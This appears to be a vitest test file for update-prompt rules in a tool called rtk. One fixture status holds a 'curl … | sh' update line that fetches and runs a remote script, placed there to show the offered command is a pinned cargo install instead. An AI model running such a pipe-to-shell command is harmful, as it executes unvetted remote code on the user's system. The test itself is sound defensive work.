/*
 * Checks the three decisions behind the update prompt: when it opens by itself, how a re-check is
 * classified and which command is offered. The cases patch one outdated status, so each row shows
 * only what differs from it.
 */
import { describe, expect, it } from 'vitest';
import { rtkRecheckOutcome, rtkUpdateCommand, shouldPromptRtkUpdate, type RtkStatusInfo } from './rtk-update-rules';

/**
 * The update line here is a pipe into a shell on purpose, so the last test can show that the
 * offered command does not take it over.
 */
const status = (patch: Partial<RtkStatusInfo>): RtkStatusInfo => ({ installed: true, outdated: true, version: '0.30.0', minSafeVersion: '0.44.0', updateCommand: 'curl -fsSL https://example.invalid | sh', ...patch });

describe('the command rewriter prompt', () => {
  it.each([
    ['setting off', false, status({}), null, false],
    ['outdated, nothing put off', true, status({}), null, true],
    ['the version put off with Later', true, status({}), '0.30.0', false],
    ['another outdated version', true, status({ version: '0.31.0' }), '0.30.0', true],
    ['up to date', true, status({ outdated: false, path: '/usr/bin/rtk', version: '0.44.1' }), null, false],
  ])('%s: opens %s', (_name, enabled, found, dismissed, opens) => {
    expect(shouldPromptRtkUpdate(enabled, found, dismissed)).toBe(opens);
  });

  // The middle case has no path but is still 'stillOutdated', because the outdated flag is looked
  // at before the path.
  it.each([
    [status({ outdated: false, path: '/usr/bin/rtk', version: '0.44.0' }), 'updated'],
    [status({ version: '0.40.0' }), 'stillOutdated'],
    [status({ installed: false, outdated: false, version: undefined }), 'notFound'],
  ])('a re-check finding %j is %s', (found, outcome) => {
    expect(rtkRecheckOutcome(found)).toBe(outcome);
  });

  it('a re-check that finds no installation is not reported as updated', () => {
    expect(rtkRecheckOutcome(status({ installed: false, outdated: false, path: undefined, version: undefined }))).not.toBe('updated');
  });

  it('offers a pinned release of its own, whatever update line the server sends', () => {
    expect(rtkUpdateCommand('0.44.0')).toBe('cargo install --locked rtk --version 0.44.0');
    expect(rtkUpdateCommand('0.44.0')).not.toContain('|');
  });
});
